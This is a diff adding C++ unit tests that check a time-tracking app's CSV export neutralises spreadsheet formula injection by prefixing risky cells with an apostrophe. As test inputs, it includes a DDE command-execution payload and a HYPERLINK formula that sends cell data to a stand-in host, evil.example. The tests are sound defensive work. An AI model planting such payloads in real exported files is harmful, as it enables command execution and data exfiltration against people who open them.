@@ -144,3 +144,54 @@ TEST_F(CsvTest, SavingWhereNoFileCanBeMadeSaysWhy) {
     fs::create_directories(env.data_folder() + "/quillmere-report.csv");
     EXPECT_EQ(db::save_export_file("quillmere-report.csv", "x"), "Could not save: Is a directory (os error 21)");
 }
+
+TEST_F(CsvTest, TextThatBeginsLikeAFormulaIsWrittenAsText) {
+    const int64_t day = at(2026, 7, 1, 0, 0);
+    const int64_t start = at(2026, 7, 1, 9, 0);
+    const struct {
+        std::string title;
+        std::string cell;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"+49 30 1234", "'+49 30 1234"},
+        {"-2", "'-2"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tindented", "'\tindented"},
+        {"\rreturn", "'\rreturn"},
+        {"=\"x\"", "'=\"\"x\"\""},
+        {" =1+1", " =1+1"},
+        {"a=1", "a=1"},
+        {"'quoted", "'quoted"},
+        {"#tag", "#tag"},
+        {"", ""},
+        {std::string("nul\0inside", 10), "nul\xEF\xBF\xBDinside"},
+        {std::string("\0=", 2), "\xEF\xBF\xBD="},
+    };
+    for (const auto& c : cases) {
+        db::run_statement(db, "DELETE FROM chunk", {});
+        db::insert_captured_chunk(db, start, start + 60, "/usr/bin/browser", "Browser", c.title, "activity");
+        EXPECT_EQ(db::export_entries_csv(db, day, day + 86400, 1),
+                  kHeader + "2026-07-01,09:00:00,09:01:00,60,0.02,\"\",\"\",\"Browser\",\"" + c.cell + "\",captured\n")
+            << c.cell;
+    }
+}
+
+TEST_F(CsvTest, EveryTextCellOfBothFormatsIsWrittenAsText) {
+    db::add_project(db, "=cmd|' /C calc'!A0");
+    db::add_task(db, 1, "+Review");
+    const int64_t day = at(2026, 7, 1, 0, 0);
+    const int64_t start = at(2026, 7, 1, 9, 0);
+    const auto id = db::insert_captured_chunk(db, start, start + 450, "/usr/bin/x", "@app",
+                                              "=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Click me\")", "activity");
+    db::run_statement(db, "UPDATE chunk SET project_id=1, task_id=1 WHERE id=?1", {*id});
+    db::add_manual_entry(db, start + 1000, start + 1090, "-typed note", std::nullopt, std::nullopt);
+    EXPECT_EQ(db::export_all_csv(db),
+              kHeader +
+                  "2026-07-01,09:00:00,09:07:30,450,0.12,\"'=cmd|' /C calc'!A0\",\"'+Review\",\"'@app\","
+                  "\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&A1,\"\"Click me\"\")\",captured\n"
+                  "2026-07-01,09:16:40,09:18:10,90,0.03,\"\",\"\",\"Added by hand\",\"'-typed note\",by hand\n");
+    EXPECT_EQ(db::export_report_csv(db, day, day + 86400, db::GroupBy::Task, 1),
+              "task,seconds,hours\n\"'=cmd|' /C calc'!A0 \u00b7 +Review\",450,0.12\n\"Not filed\",90,0.03\n");
+    EXPECT_EQ(db::export_report_csv(db, day, day + 86400, db::GroupBy::App, 1),
+              "app,seconds,hours\n\"'@app\",450,0.12\n\"Added by hand\",90,0.03\n");
+}
